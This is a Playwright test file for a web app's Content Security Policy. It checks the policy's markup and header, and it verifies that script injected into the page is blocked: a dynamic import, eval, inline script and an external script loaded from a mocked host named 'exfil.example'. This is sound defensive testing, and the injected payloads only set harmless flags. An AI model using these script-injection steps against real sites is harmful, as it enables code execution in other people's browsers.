import { expect, test } from '@playwright/test';
import type { Page } from '@playwright/test';
import { INTRODUCTION_ROUTE } from './support/app-pages';

const pageScreen = (page: Page) => page.getByRole('region', { name: 'Web view page', exact: true });
const content = (page: Page) => pageScreen(page).locator('iframe').contentFrame();

test("the app's document carries the policy in its markup and as a header; its local pages do not", async ({
  page,
}) => {
  const response = await page.goto('./');
  const header = (await response?.allHeaders())?.['content-security-policy'] ?? '';
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toContain("object-src 'none'");
  expect(meta).toContain("base-uri 'self'");
  expect(meta).toMatch(/connect-src 'self' http:\/\/127\.0\.0\.1:\d+/);
  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
  expect((await response?.allHeaders())?.['x-content-type-options']).toBe('nosniff');

  const local = await page.request.get(`downloaded_assets${INTRODUCTION_ROUTE}/index.html`);
  expect(local.headers()['content-security-policy']).toBeUndefined();
});

// Offer pages and images may be on any http or https host, and the sheet asks an offer's host whether
// it answers, so frames, images and connections may go to any web host; what the policy holds back
// is code: nothing from elsewhere, nothing built from text, no inline script but the page's own.
test("a script injected into the app's document cannot run more code", async ({ page }) => {
  await page.context().route('https://exfil.example/**', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/javascript',
      body: 'window.importedRan = true;',
      headers: { 'access-control-allow-origin': '*' },
    }),
  );
  await page.goto('./');
  await expect(page.getByRole('region', { name: 'Dashboard page', exact: true })).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      violations.push(event.effectiveDirective),
    );
    const moduleUrl = 'https://exfil.example/module.js';
    const imported = await import(/* @vite-ignore */ moduleUrl).then(
      () => 'ran',
      () => 'refused',
    );
    let evaluated = 'ran';
    try {
      eval('1 + 1');
    } catch (error) {
      evaluated = (error as Error).name;
    }
    const inline = document.createElement('script');
    inline.textContent = 'window.injectedRan = true';
    document.head.append(inline);
    const external = document.createElement('script');
    external.src = 'https://exfil.example/script.js';
    document.head.append(external);
    await new Promise((resolve) => setTimeout(resolve, 200));
    return {
      imported,
      evaluated,
      inlineRan: 'injectedRan' in window,
      externalRan: 'importedRan' in window,
      violations: [...new Set(violations)].sort(),
    };
  });
  expect(outcome).toEqual({
    imported: 'refused',
    evaluated: 'EvalError',
    inlineRan: false,
    externalRan: false,
    violations: ['script-src', 'script-src-elem'],
  });
});

test('a local page keeps its own freedom but cannot evaluate code in the app through parent', async ({
  page,
}) => {
  await page.goto(`harness.html?route=${INTRODUCTION_ROUTE}`);
  await expect(content(page).getByRole('heading', { level: 1 })).toHaveText('Introduction');
  const outcome = await content(page)
    .locator('body')
    .evaluate(() => {
      const attempt = (run: () => unknown): string => {
        try {
          return String(run());
        } catch (error) {
          return (error as Error).name;
        }
      };
      const app = window.parent as Window & typeof globalThis;
      return {
        own: attempt(() => eval('20 + 22')),
        parentEval: attempt(() => app.eval('window.parentRan = 1')),
        parentFunction: attempt(() => new app.Function('return 1')()),
        parentRan: 'parentRan' in app,
      };
    });
  expect(outcome).toEqual({
    own: '42',
    parentEval: 'EvalError',
    parentFunction: 'EvalError',
    parentRan: false,
  });
});
